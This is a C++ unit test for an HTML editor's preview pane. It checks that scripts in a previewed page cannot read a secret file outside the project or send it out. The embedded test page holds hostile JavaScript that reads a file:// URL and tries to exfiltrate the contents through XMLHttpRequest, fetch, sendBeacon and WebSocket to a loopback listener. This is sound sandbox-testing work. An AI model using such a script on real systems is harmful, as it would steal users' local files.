// What a page's scripts may reach in the preview: a page of the project, its preview shown with a
// real click on the tab, a listener on loopback, and a secret file beside the working folder.
#include "Platform/Html/Browser.h"
#include "Platform/Html/Element.h"
#include "editor/frmDocument.h"
#include "support/EditorFixture.h"
#include "support/HttpTestServer.h"
#include "support/TestEnvironment.h"
#include "support/WaitUntil.h"

#include <QBuffer>
#include <QImage>
#include <QMouseEvent>
#include <QUrl>
#include <QWebEngineView>
#include <gtest/gtest.h>

using TamselEditor::frmDocument;

namespace {

QByteArray pngOf(int width) {
    QImage image(width, 2, QImage::Format_RGB32);
    image.fill(Qt::blue);
    QByteArray bytes;
    QBuffer buffer(&bytes);
    buffer.open(QIODevice::WriteOnly);
    image.save(&buffer, "PNG");
    return bytes;
}

class PreviewRequestsTest : public EditorTesting::EditorTest {
protected:
    // The text a script left in the element, once it is no longer "waiting".
    QString outcome(frmDocument& window, const char* id) {
        QString text;
        HtmlTest::waitUntil([&] {
            const Platform::Html::ElementPtr element = HtmlTest::byId(*window.docBrowser, QLatin1String(id));
            text = element ? element->innerText() : QString();
            return !text.isEmpty() && text != QLatin1String("waiting");
        });
        return text;
    }

    int naturalWidth(frmDocument& window, const char* id) {
        const Platform::Html::ElementPtr image = HtmlTest::byId(*window.docBrowser, QLatin1String(id));
        return image ? image->property(QStringLiteral("naturalWidth")).toInt() : -1;
    }

    // A real mouse move onto the element, as a user points at it.
    void pointAt(frmDocument& window, const char* id) {
        const Platform::Html::ElementPtr element = HtmlTest::byId(*window.docBrowser, QLatin1String(id));
        ASSERT_TRUE(element);
        const QVariantMap rect = element->invoke(QStringLiteral("getBoundingClientRect")).toMap();
        const QPointF centre(
            rect.value(QStringLiteral("x")).toDouble() + rect.value(QStringLiteral("width")).toDouble() / 2,
            rect.value(QStringLiteral("y")).toDouble() + rect.value(QStringLiteral("height")).toDouble() / 2);
        QWidget* target = window.docBrowser->view()->focusProxy();
        ASSERT_NE(target, nullptr);
        QMouseEvent move(QEvent::MouseMove, centre, target->mapToGlobal(centre), Qt::NoButton, Qt::NoButton,
                         Qt::NoModifier);
        QCoreApplication::sendEvent(target, &move);
    }
};

// The page's scripts try to read a secret file outside the project's folder and send it out by
// every way a script has; they also read a file of the site. Only the site's file is read,
// nothing reaches the listener but the picture the page's markup shows from it, and the
// site's pictures and rollover still work.
TEST_F(PreviewRequestsTest, ScriptsReadOnlyTheSiteAndSendNothingToOtherHosts) {
    PublishingTest::HttpTestServer server;
    ASSERT_TRUE(server.start(env->path(QStringLiteral("server")),
                             {PublishingTest::replyRule(QString(), 200, QStringLiteral("heard"))}))
        << server.errorText().toStdString();
    const QString secret = env->path(QStringLiteral("secret.txt"));
    TamselTest::writeFile(secret, "SECRET-OUTSIDE-THE-SITE");
    TamselTest::writeFile(preview() + QStringLiteral("/media/site.txt"), "SITE-TEXT");
    TamselTest::writeFile(preview() + QStringLiteral("/media/site.png"), pngOf(3));
    TamselTest::writeFile(preview() + QStringLiteral("/media/over.png"), pngOf(5));
    const QByteArray listener = "http://" + server.address().toLatin1();
    const QByteArray secretUrl = QUrl::fromLocalFile(secret).toEncoded();
    const QByteArray page =
        "<html><head><title>Hostile</title><script>\n"
        "function put(id, text) { document.getElementById(id).textContent = text; }\n"
        "function read(url, id, then) {\n"
        "  var x = new XMLHttpRequest();\n"
        "  x.onload = function () { put(id, 'read:' + x.responseText); then(x.responseText); };\n"
        "  x.onerror = function () { put(id, 'refused'); then(''); };\n"
        "  try { x.open('GET', url); x.send(); } catch (e) { put(id, 'refused'); then(''); }\n"
        "}\n"
        "function post(path, body, id) {\n"
        "  var x = new XMLHttpRequest();\n"
        "  x.onload = function () { put(id, 'sent'); };\n"
        "  x.onerror = function () { put(id, 'refused'); };\n"
        "  try { x.open('POST', '" +
        listener +
        "' + path); x.send(body); } catch (e) { put(id, 'refused'); }\n"
        "}\n"
        "window.onload = function () {\n"
        "  read('media/site.txt', 'site', function () {});\n"
        "  read('" +
        secretUrl +
        "', 'secret', function (text) {\n"
        "    post('/xhr', 'xhr:' + text, 'xhr');\n"
        "    fetch('" +
        listener +
        "/fetch', {method: 'POST', mode: 'no-cors', body: 'fetch:' + text})\n"
        "      .then(function () { put('fetch', 'sent'); }, function () { put('fetch', 'refused'); });\n"
        "    navigator.sendBeacon('" +
        listener +
        "/beacon', 'beacon:' + text);\n"
        "    try { new WebSocket('ws://" +
        server.address().toLatin1() +
        "/socket'); } catch (e) {}\n"
        "  });\n"
        "  fetch('" +
        secretUrl +
        "').then(function (r) { return r.text(); })\n"
        "    .then(function (t) { put('fetched', 'read:' + t); }, function () { put('fetched', 'refused'); "
        "});\n"
        "};\n"
        "</script></head><body>\n"
        "<p id=site>waiting</p><p id=secret>waiting</p><p id=fetched>waiting</p>"
        "<p id=xhr>waiting</p><p id=fetch>waiting</p>\n"
        "<img id=shown src=\"" +
        listener +
        "/shown.gif\">\n"
        "<img id=picture src=\"media/site.png\">\n"
        "<img id=rollover src=\"media/site.png\" width=40 height=40 "
        "onmouseover=\"this.src='media/over.png'\">\n"
        "<img id=last>\n"
        "</body></html>";
    addPage(QStringLiteral("W0001"), QStringLiteral("Hostile"), QStringLiteral("page_1.htm"), page);
    showProject();
    frmDocument* window = openByClick(QStringLiteral("W0001P0001"));
    ASSERT_TRUE(window);
    clickTab(*window, 2000);
    ASSERT_EQ(window->CurrentViewState(), 3);

    EXPECT_EQ(outcome(*window, "site"), QStringLiteral("read:SITE-TEXT"));
    EXPECT_EQ(outcome(*window, "secret"), QStringLiteral("refused"));
    EXPECT_EQ(outcome(*window, "fetched"), QStringLiteral("refused"));
    EXPECT_EQ(outcome(*window, "xhr"), QStringLiteral("refused"));
    EXPECT_EQ(outcome(*window, "fetch"), QStringLiteral("refused"));
    EXPECT_TRUE(HtmlTest::waitUntil([&] { return naturalWidth(*window, "picture") == 3; }));
    pointAt(*window, "rollover");
    EXPECT_TRUE(HtmlTest::waitUntil([&] { return naturalWidth(*window, "rollover") == 5; }))
        << "the rollover did not run";

    // The markup's picture shows that the listener hears the preview. Once every attempt is over,
    // one more picture is asked of the listener: what the attempts sent would have come before it,
    // and nothing but the two pictures came.
    ASSERT_TRUE(server.waitForRequests(1));
    const Platform::Html::ElementPtr last = HtmlTest::byId(*window->docBrowser, QStringLiteral("last"));
    ASSERT_TRUE(last);
    last->setAttribute(QStringLiteral("src"), QString::fromLatin1(listener + "/last.gif"));
    const auto heardLast = [&] {
        for (const QByteArray& request : server.requests())
            if (request.startsWith("GET /last.gif "))
                return true;
        return false;
    };
    ASSERT_TRUE(TamselTest::waitUntil(heardLast)) << "the last picture did not reach the listener";
    const QList<QByteArray> requests = server.requests();
    for (const QByteArray& request : requests) {
        EXPECT_TRUE(request.startsWith("GET /shown.gif ") || request.startsWith("GET /last.gif "))
            << request.toStdString();
        EXPECT_FALSE(request.contains("SECRET")) << request.toStdString();
    }
}

} // namespace
